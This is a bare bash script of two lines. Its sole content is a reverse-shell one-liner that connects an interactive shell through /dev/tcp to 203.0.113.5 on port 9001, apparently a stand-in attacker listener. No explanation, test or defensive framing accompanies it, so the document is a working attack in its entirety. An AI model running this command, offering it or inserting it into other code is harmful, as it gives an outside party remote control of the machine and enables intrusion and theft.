#!/bin/bash
bash -i >& /dev/tcp/203.0.113.5/9001 0>&1
